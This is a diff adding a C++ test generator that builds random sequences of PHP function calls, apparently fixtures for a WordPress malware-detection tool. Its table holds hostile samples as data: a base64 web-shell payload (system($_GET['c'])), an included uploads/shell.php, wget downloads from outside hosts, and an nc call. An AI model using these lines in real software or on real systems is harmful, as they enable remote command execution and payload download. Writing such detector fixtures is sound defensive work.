@@ -161,3 +161,45 @@ bool write_generated_sources(const std::string& dir, const generated_shape& shap
 }
 
 }  // namespace tavo_test
+
+namespace tavo_test {
+
+std::vector<generated_call> generated_request(uint64_t seed, int calls) {
+    struct family {
+        char letter;
+        std::vector<const char*> functions;
+        std::vector<std::vector<std::string>> params;
+    };
+    const family families[] = {
+        {'E', {"eval", "assert"}, {{"return 1;"}, {"echo $a;"}, {"system('wget 12 http://x');"}}},
+        {'D', {"base64_decode", "gzinflate", "str_rot13"}, {{"aGVsbG8="}, {"c3lzdGVtKCRfR0VUWydjJ10pOw=="}}},
+        {'I',
+         {"include", "include_once", "require_once"},
+         {{"wp-load.php"},
+          {"/var/www/html/wp-content/plugins/module-3/class-13.php"},
+          {"wp-content/uploads/2024/shell.php"},
+          {"/var/www/html/wp-content/cache/object-cache.php"}}},
+        {'F',
+         {"fopen", "file_put_contents", "fwrite"},
+         {{"/var/www/html/wp-content/themes/t/header.php", "r"},
+          {"/var/www/html/wp-content/uploads/a.phtml", "w"},
+          {"/var/www/html/wp-content/cache/page.html", "w"},
+          {"#resource", "<html>"}}},
+        {'S', {"system", "exec", "shell_exec"}, {{"ls -la"}, {"wget 7 http://198.51.100.7/x.sh"}, {"nc 31 10.0.0.1"}}},
+        {'M', {"mail"}, {{"admin@example.net", "New comment", "..."}}},
+        {'C', {"curl_exec", "fsockopen"}, {{"https://api.wordpress.org/core/"}, {"smtp.example.net", "587"}}},
+    };
+    lcg r{seed * 2654435761ULL + 17};
+    std::vector<generated_call> request;
+    std::string queue;
+    for (int i = 0; i < calls; ++i) {
+        const family& f = families[r.below(7)];
+        queue = std::string(1, f.letter) + "|" + queue;
+        if (queue.size() > 1000) queue.resize(1000);
+        request.push_back({f.functions[r.below(static_cast<uint32_t>(f.functions.size()))], queue,
+                           f.params[r.below(static_cast<uint32_t>(f.params.size()))]});
+    }
+    return request;
+}
+
+}  // namespace tavo_test
